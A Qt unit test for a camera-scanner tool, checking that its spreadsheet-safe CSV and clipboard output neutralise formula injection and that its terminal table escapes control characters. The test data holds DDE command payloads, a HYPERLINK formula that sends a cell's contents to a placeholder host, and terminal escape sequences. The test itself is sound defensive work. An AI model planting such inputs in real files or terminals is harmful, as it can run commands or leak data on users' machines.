#include "StrictCsv.h"
#include "record/CamInfoJson.h"
#include "record/DeviceCsv.h"
#include "tools/ScanOutput.h"

#include <QtTest>

// Device texts can be any characters. The scanner's CSV gives each field back exactly; the window's
// spreadsheet-safe CSV and clipboard lines keep formula starts from running; the scanner's table never passes a
// control character to the terminal.
class TestDeviceCsv : public QObject
{
    Q_OBJECT

private slots:
    void roundTrip_data();
    void roundTrip();
    void tableEscapesControls_data();
    void tableEscapesControls();
};

namespace {

camInfo deviceNamed(const QString& name)
{
    camInfo record;
    record.type = QStringLiteral("QV");
    record.name = name;
    record.model = name;
    record.mac = QStringLiteral("00:1C:27:00:00:01");
    record.ip = QStringLiteral("10.77.1.1");
    record.httpPort = QStringLiteral("8080");
    record.reservedNumber1 = -7;
    record.rawReply = QByteArray::fromHex("00ff0d0a");
    record.hasNonce = true;
    return record;
}

} // namespace

void TestDeviceCsv::roundTrip_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("inSpreadsheet"); // what the spreadsheet-safe file holds for it
    QTest::newRow("plain") << "Lobby"
                           << "Lobby";
    QTest::newRow("empty") << ""
                           << "";
    QTest::newRow("comma") << "Gate, North"
                           << "Gate, North";
    QTest::newRow("quotes") << "Cam \"A\" \"\""
                            << "Cam \"A\" \"\"";
    QTest::newRow("LF") << "Hall\nEast"
                        << "Hall\nEast";
    QTest::newRow("bare CR") << "Hall\rEast"
                             << "Hall\rEast";
    QTest::newRow("CR at the end") << "Hall\r"
                                   << "Hall\r";
    QTest::newRow("CRLF") << "Hall\r\nEast"
                          << "Hall\r\nEast";
    QTest::newRow("tab") << "Hall\tEast"
                         << "Hall\tEast";
    QTest::newRow("non-ASCII") << QString::fromUtf8("Caméra ☃ 東京 📷") << QString::fromUtf8("Caméra ☃ 東京 📷");
    QTest::newRow("equals") << "=HYPERLINK(\"http://x/\"&A1,\"a\")"
                            << "'=HYPERLINK(\"http://x/\"&A1,\"a\")";
    QTest::newRow("DDE") << "=cmd|' /C calc'!A0"
                         << "'=cmd|' /C calc'!A0";
    QTest::newRow("plus") << "+1+cmd|' /C calc'!A0"
                          << "'+1+cmd|' /C calc'!A0";
    QTest::newRow("minus") << "-2+3"
                           << "'-2+3";
    QTest::newRow("at") << "@SUM(1,1)"
                        << "'@SUM(1,1)";
    QTest::newRow("tab first") << "\t=1+1"
                               << "'\t=1+1";
    QTest::newRow("CR first") << "\r=1+1"
                              << "'\r=1+1";
    QTest::newRow("negative number") << "-12"
                                     << "-12";
    QTest::newRow("signed decimal") << "+0.5"
                                    << "+0.5";
    QTest::newRow("dash placeholder") << "-"
                                      << "-";
    QTest::newRow("dashes placeholder") << "-- --"
                                        << "-- --";
    QTest::newRow("dashes, then more") << "--1+2"
                                       << "'--1+2";
    QTest::newRow("plus alone") << "+"
                                << "'+";
    QTest::newRow("equals later") << "a=b"
                                  << "a=b";
}

void TestDeviceCsv::roundTrip()
{
    QFETCH(QString, text);
    QFETCH(QString, inSpreadsheet);
    const camInfo record = deviceNamed(text);
    const QStringList names = camInfoFieldNames();
    const int nameColumn = names.indexOf("name");
    const int modelColumn = names.indexOf("model");
    const QStringList fields = deviceFieldTexts(record);
    QCOMPARE(fields.size(), names.size());
    QCOMPARE(fields.at(nameColumn), text);
    QCOMPARE(fields.at(names.indexOf("reservedNumber1")), QStringLiteral("-7"));
    QCOMPARE(fields.at(names.indexOf("rawReply")), QStringLiteral("00ff0d0a"));
    QCOMPARE(fields.at(names.indexOf("hasNonce")), QStringLiteral("true"));

    // The scanner's file: every field back exactly.
    const auto plain = readStrictCsv(QString::fromUtf8(recordsAsCsv({record, camInfo()})));
    QVERIFY(plain);
    QCOMPARE(plain->size(), 3);
    QCOMPARE(plain->at(0), names);
    QCOMPARE(plain->at(1), fields);
    QCOMPARE(plain->at(2), deviceFieldTexts(camInfo()));

    // The window's file: UTF-8 with its mark, formula starts kept as text, everything else exactly.
    const QByteArray safeBytes = devicesAsCsv({record, camInfo()}, csv::Style::SpreadsheetSafe);
    QVERIFY(safeBytes.startsWith("\xEF\xBB\xBF"));
    const auto safe = readStrictCsv(QString::fromUtf8(safeBytes.mid(3)));
    QVERIFY(safe);
    QCOMPARE(safe->size(), 3);
    QCOMPARE(safe->at(0), names);
    QStringList expected = fields;
    expected[nameColumn] = inSpreadsheet;
    expected[modelColumn] = inSpreadsheet;
    QCOMPARE(safe->at(1), expected);

    // A clipboard line: the same fields, separated by tabs.
    const auto pasted =
        readStrictCsv(csv::line(fields, csv::Style::SpreadsheetSafe, QLatin1Char('\t')) + "\r\n", QLatin1Char('\t'));
    QVERIFY(pasted);
    QCOMPARE(pasted->size(), 1);
    QCOMPARE(pasted->at(0), expected);
}

void TestDeviceCsv::tableEscapesControls_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("shown");
    QTest::newRow("plain") << "Lobby"
                           << "Lobby";
    QTest::newRow("window title") << "a\x1b]0;owned\x07z"
                                  << "a\\x1b]0;owned\\x07z";
    QTest::newRow("clear screen") << "\x1b[2J\x1b[H"
                                  << "\\x1b[2J\\x1b[H";
    QTest::newRow("line ends") << "a\r\nb\tc"
                               << "a\\x0d\\x0ab\\x09c";
    QTest::newRow("NUL and DEL") << QString(QChar(0)) + "x" + QChar(0x7f) << "\\x00x\\x7f";
    QTest::newRow("C1 controls") << QString(QChar(0x9b)) + "31m" + QChar(0x85) + QChar(0x80) << "\\x9b31m\\x85\\x80";
    QTest::newRow("backslash") << "a\\x1b\\"
                               << "a\\\\x1b\\\\";
    QTest::newRow("printable non-ASCII") << QString::fromUtf8("Caméra ☃ \u00a0x")
                                         << QString::fromUtf8("Caméra ☃ \u00a0x");
}

void TestDeviceCsv::tableEscapesControls()
{
    QFETCH(QString, name);
    QFETCH(QString, shown);
    camInfo other = deviceNamed(QStringLiteral("Short"));
    other.mac = QStringLiteral("00:1C:27:00:00:02");
    other.ip = QStringLiteral("10.77.1.2");
    const QByteArray bytes = recordsAsTable({deviceNamed(name), other});

    const QString text = QString::fromUtf8(bytes);
    for (const QChar c : text) {
        const ushort u = c.unicode();
        QVERIFY2(u == '\n' || (u >= 0x20 && u != 0x7f && !(u >= 0x80 && u <= 0x9f)),
                 qPrintable(QStringLiteral("control U+%1 in the output").arg(u, 4, 16, QLatin1Char('0'))));
    }
    const QStringList lines = text.split('\n');
    QCOMPARE(lines.size(), 4); // header, two devices, the final line end
    QVERIFY2(lines.at(1).contains("  " + shown + "  "), qPrintable(lines.at(1)));
    // The columns after the name start at the same place on every line.
    const int ipColumn = lines.at(0).indexOf(QLatin1String("  ip")) + 2;
    QCOMPARE(lines.at(1).indexOf(QLatin1String("10.77.1.1")), ipColumn);
    QCOMPARE(lines.at(2).indexOf(QLatin1String("10.77.1.2")), ipColumn);
}

QTEST_APPLESS_MAIN(TestDeviceCsv)
#include "tst_devicecsv.moc"
